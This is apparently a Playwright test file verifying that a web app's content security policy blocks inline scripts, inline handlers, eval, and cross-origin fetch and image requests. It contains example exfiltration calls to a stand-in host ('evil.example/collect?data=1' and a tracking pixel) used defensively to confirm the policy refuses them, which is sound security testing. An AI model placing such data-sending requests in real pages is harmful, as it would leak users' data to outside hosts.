/*
 * Tries things the app's content security policy must refuse: inline code, `eval`, and requests to
 * another host. Each test opens the app on its search screen, provokes the refusals inside the
 * page, and returns what happened there. It then compares that with the violations gathered by the
 * listener that the fixtures install before the page's own scripts.
 */
import type { Page } from '@playwright/test';
import { test, expect } from '../fixtures';
import { openSearch } from './support';

// Each case provokes a violation on purpose.
test.use({ expectFaults: true });

/**
 * The fixtures' init script fills `__violations`; `__ran` is created by the first test and written
 * by a probe that manages to run.
 */
type Probe = Window & { __violations: string[]; __ran?: string[] };

test.describe('content security policy of the running app', () => {
  test.beforeEach(async ({ page, app }) => {
    await openSearch(page, app.url);
  });

  const violations = (page: Page) => page.evaluate(() => (window as unknown as Probe).__violations);

  test('an inline script, an inline handler and eval do not run', async ({ page }) => {
    const outcome = await page.evaluate(async () => {
      const w = window as unknown as Probe;
      w.__ran = [];
      // An inline script runs during `append` when allowed, so a missing entry in `__ran` means
      // refusal, not delay.
      const script = document.createElement('script');
      script.textContent = 'window.__ran.push("inline script")';
      document.body.append(script);
      const button = document.createElement('button');
      button.setAttribute('onclick', 'window.__ran.push("inline handler")');
      document.body.append(button);
      button.click();
      // Run from a task of the page's own, not from within the test's evaluation.
      const evaluated = await new Promise<string>((resolve) =>
        setTimeout(() => {
          try {
            // Called through the comma expression, `eval` works in the global scope. A refusal
            // throws `EvalError`, whose name becomes the result.
            (0, eval)('window.__ran.push("eval")');
            resolve('ran');
          } catch (error) {
            resolve((error as Error).name);
          }
        }, 0),
      );
      return { ran: w.__ran, evaluated };
    });
    expect(outcome).toEqual({ ran: [], evaluated: 'EvalError' });
    // Violation events arrive after the refusal itself, hence the polling. The match ignores order
    // and further entries.
    await expect
      .poll(() => violations(page))
      .toEqual(
        expect.arrayContaining(['script-src-elem inline', 'script-src-attr inline', 'script-src eval']),
      );
  });

  test('a fetch and a picture from another host are blocked before the network', async ({
    page,
    context,
  }) => {
    const reached: string[] = [];
    // The fetch and the picture would also fail if the host simply didn't exist. Answering for it
    // makes the empty `reached` list show that no request got out.
    await context.route('https://evil.example/**', (route) => {
      reached.push(route.request().url());
      return route.fulfill({ status: 200, body: 'stolen' });
    });
    const outcome = await page.evaluate(async () => {
      const fetched = await fetch('https://evil.example/collect?data=1').then(
        () => 'answered',
        (error: Error) => error.name,
      );
      const picture = await new Promise<string>((resolve) => {
        const img = document.createElement('img');
        img.onload = () => resolve('loaded');
        img.onerror = () => resolve('refused');
        img.src = 'https://evil.example/pixel.png';
        document.body.append(img);
      });
      return { fetched, picture };
    });
    expect(outcome).toEqual({ fetched: 'TypeError', picture: 'refused' });
    expect(reached).toEqual([]);
    await expect
      .poll(() => violations(page))
      .toEqual(
        expect.arrayContaining([
          'connect-src https://evil.example/collect?data=1',
          'img-src https://evil.example/pixel.png',
        ]),
      );
  });
});
